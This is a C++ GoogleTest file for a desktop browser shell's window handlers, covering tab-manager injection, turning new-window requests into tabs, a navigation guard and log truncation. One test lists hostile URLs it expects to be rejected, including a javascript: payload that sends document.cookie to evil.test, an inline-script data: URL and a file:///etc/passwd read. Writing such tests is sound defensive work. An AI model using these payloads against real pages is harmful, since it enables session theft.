#include "browser/window_handlers.hpp"

#include "browser/log_line.hpp"
#include "browser/page_scripts.hpp"
#include "browser/test_support/fake_app_handle.hpp"

#include <gtest/gtest.h>

namespace vorn::browser {
namespace {

using testing::FakeAppHandle;

auto config() { return std::make_shared<BrowserConfig const>(BrowserSites { "https://forum.vorn.example", "https://servers.vorn.example" }); }

shell::WindowSettings window_with(std::string label, std::shared_ptr<shell::WindowHandlers const> handlers)
{
    shell::WindowSettings settings;
    settings.label = std::move(label);
    settings.url = "about:blank";
    settings.handlers = std::move(handlers);
    return settings;
}

struct Captured {
    std::string out;
    std::string err;
};

template<class Body>
Captured capture(Body&& body)
{
    ::testing::internal::CaptureStdout();
    ::testing::internal::CaptureStderr();
    body();
    return { ::testing::internal::GetCapturedStdout(), ::testing::internal::GetCapturedStderr() };
}

TEST(PageLoadHandler, InjectsTheTabManagerIntoEveryFinishedPageButBlank)
{
    auto app = std::make_shared<FakeAppHandle>();
    auto cfg = config();
    auto handlers = make_forum_window_handlers(cfg);
    app->add_window(window_with("forum", handlers));
    auto logged = capture([&] {
        app->run_on_main([&] {
            handlers->on_page_load(*app, "forum", shell::LoadEvent::Started, "https://forum.vorn.example/");
            handlers->on_page_load(*app, "forum", shell::LoadEvent::Finished, "about:blank");
            handlers->on_page_load(*app, "forum", shell::LoadEvent::Finished, "HTTPS://forum.vorn.example");
            handlers->on_page_load(*app, "forum", shell::LoadEvent::Finished, "https://forum.vorn.example/");
        });
    });
    EXPECT_EQ(app->scripts("forum"), (std::vector<std::string> { cfg->tab_manager_script(), cfg->tab_manager_script() }));
    EXPECT_EQ(logged.out,
        "[Forum] Page loaded: https://forum.vorn.example/, injecting tab manager\n"
        "[Forum] Page loaded: https://forum.vorn.example/, injecting tab manager\n");
    EXPECT_EQ(logged.err, "");
}

TEST(PageLoadHandler, ReportsAScriptThatCannotBeDelivered)
{
    auto app = std::make_shared<FakeAppHandle>();
    auto handlers = make_browser_window_handlers(config(), "docs");
    app->add_window(window_with("docs", handlers));
    app->fail_next("evaluate", "the view is gone");
    auto logged = capture([&] {
        app->run_on_main([&] { handlers->on_page_load(*app, "docs", shell::LoadEvent::Finished, "https://servers.vorn.example/x"); });
    });
    EXPECT_EQ(logged.out, "[Browser] Page loaded: https://servers.vorn.example/x, injecting tab manager\n");
    EXPECT_EQ(logged.err, "[Browser] Failed to inject tab manager: the view is gone\n");
}

TEST(NewWindowHandler, BrowserVariantAddsATabToItsOwnWindow)
{
    auto app = std::make_shared<FakeAppHandle>();
    auto handlers = make_browser_window_handlers(config(), "docs");
    app->add_window(window_with("docs", handlers));
    app->add_window(window_with("forum", make_forum_window_handlers(config())));
    auto logged = capture([&] { app->run_on_main([&] { handlers->on_new_window(*app, "https://forum.vorn.example/a?b='c'"); }); });
    using Call = FakeAppHandle::FunctionCall;
    EXPECT_EQ(app->function_calls("docs"),
        (std::vector<Call> { { std::string(CREATE_TAB_FUNCTION), { { "url", "https://forum.vorn.example/a?b=%27c%27" } } } }));
    EXPECT_TRUE(app->function_calls("forum").empty());
    EXPECT_EQ(logged.out, "[Browser] New window request intercepted: https://forum.vorn.example/a?b=%27c%27\n");
}

TEST(NewWindowHandler, ForumVariantAddsTheTabToTheForumWindow)
{
    auto app = std::make_shared<FakeAppHandle>();
    auto handlers = make_forum_window_handlers(config());
    app->add_window(window_with("forum", handlers));
    auto logged = capture([&] { app->run_on_main([&] { handlers->on_new_window(*app, "http://other.example/x"); }); });
    using Call = FakeAppHandle::FunctionCall;
    EXPECT_EQ(app->function_calls("forum"), (std::vector<Call> { { std::string(CREATE_TAB_FUNCTION), { { "url", "http://other.example/x" } } } }));
    EXPECT_EQ(logged.out, "[Forum] New window request intercepted: http://other.example/x\n");
}

// A tab's switch loads its URL in the page itself, where a javascript: URL would run in the page's
// own origin: only what a tab could navigate to becomes one, whichever site it names.
TEST(NewWindowHandler, OnlyAddressesATabCouldNavigateToBecomeTabs)
{
    struct Case {
        char const* url;
        char const* logged;
        bool tab;
    };
    constexpr Case CASES[] = {
        { "https://elsewhere.example/", "https://elsewhere.example/", true },
        { "HTTP://forum.vorn.example/a", "http://forum.vorn.example/a", true },
        // No tab bar would come back on it: a frame could leave the window blank.
        { "about:blank", "about:blank", false },
        { "ABOUT:srcdoc", "about:srcdoc", false },
        { "javascript:fetch('//evil.test/?'+document.cookie)", "javascript:fetch('//evil.test/?'+document.cookie)", false },
        { "JavaScript:alert(1)", "javascript:alert(1)", false },
        { " javascript:alert(1)", "javascript:alert(1)", false },
        { "data:text/html,<script>alert(1)</script>", "data:text/html,<script>alert(1)</script>", false },
        { "blob:https://forum.vorn.example/0d1e", "blob:https://forum.vorn.example/0d1e", false },
        { "file:///etc/passwd", "file:///etc/passwd", false },
        { "vbscript:msgbox(1)", "vbscript:msgbox(1)", false },
        { "mailto:someone@example.org", "mailto:someone@example.org", false },
        { "steam://connect/127.0.0.1:27015", "steam://connect/127.0.0.1:27015", false },
        { "tamel://auth/callback?token=x", "tamel://auth/callback?token=x", false },
        { "not a url", "not a url", false },
    };
    using Call = FakeAppHandle::FunctionCall;
    for (auto const& c : CASES) {
        SCOPED_TRACE(c.url);
        for (bool forum : { true, false }) {
            auto app = std::make_shared<FakeAppHandle>();
            auto handlers = forum ? make_forum_window_handlers(config()) : make_browser_window_handlers(config(), "docs");
            app->add_window(window_with(forum ? "forum" : "docs", handlers));
            auto logged = capture([&] { app->run_on_main([&] { handlers->on_new_window(*app, c.url); }); });
            auto expected = c.tab ? std::vector<Call> { { std::string(CREATE_TAB_FUNCTION), { { "url", c.logged } } } } : std::vector<Call> {};
            EXPECT_EQ(app->function_calls(forum ? "forum" : "docs"), expected);
            EXPECT_EQ(logged.out, std::string(forum ? "[Forum]" : "[Browser]") + " New window request intercepted: " + c.logged + "\n");
            EXPECT_EQ(logged.err, "");
        }
    }
}

TEST(NewWindowHandler, AMissingWindowGetsNothingAndAFailedDeliveryIsReported)
{
    auto app = std::make_shared<FakeAppHandle>();
    auto handlers = make_browser_window_handlers(config(), "gone");
    auto quiet = capture([&] { app->run_on_main([&] { handlers->on_new_window(*app, "https://forum.vorn.example/"); }); });
    EXPECT_TRUE(app->operations().empty());
    EXPECT_EQ(quiet.err, "");

    app->add_window(window_with("gone", handlers));
    app->fail_next("call", "no page");
    auto failed = capture([&] { app->run_on_main([&] { handlers->on_new_window(*app, "https://forum.vorn.example/"); }); });
    EXPECT_EQ(failed.err, "[Browser] Failed to create new tab: no page\n");
}

TEST(NavigationHandler, BothKindsUseTheGuard)
{
    auto app = std::make_shared<FakeAppHandle>();
    for (auto const& handlers : { make_forum_window_handlers(config()), make_browser_window_handlers(config(), "x") }) {
        EXPECT_TRUE(handlers->allow_navigation(*app, "https://forum.vorn.example/t"));
        EXPECT_TRUE(handlers->allow_navigation(*app, "about:blank"));
        EXPECT_FALSE(handlers->allow_navigation(*app, "https://forum.vorn.example.evil.test/"));
        EXPECT_FALSE(handlers->allow_navigation(*app, "steam://connect/1"));
    }
}

TEST(HandlerLogLines, AHugeUrlIsCutInTheLineButReachesTheTabWhole)
{
    auto app = std::make_shared<FakeAppHandle>();
    auto handlers = make_browser_window_handlers(config(), "docs");
    app->add_window(window_with("docs", handlers));
    std::string const url = "https://servers.vorn.example/" + std::string(1U << 20, 'x');
    std::string const cut = url.substr(0, LOGGED_URL_LIMIT) + "\u2026[cut, " + std::to_string(url.size()) + " bytes in all]";
    auto logged = capture([&] {
        app->run_on_main([&] {
            handlers->on_page_load(*app, "docs", shell::LoadEvent::Finished, url);
            handlers->on_new_window(*app, url);
        });
    });
    EXPECT_EQ(logged.out,
        "[Browser] Page loaded: " + cut + ", injecting tab manager\n[Browser] New window request intercepted: " + cut + "\n");
    using Call = FakeAppHandle::FunctionCall;
    EXPECT_EQ(app->function_calls("docs"), (std::vector<Call> { { std::string(CREATE_TAB_FUNCTION), { { "url", url } } } }));
}

}
}
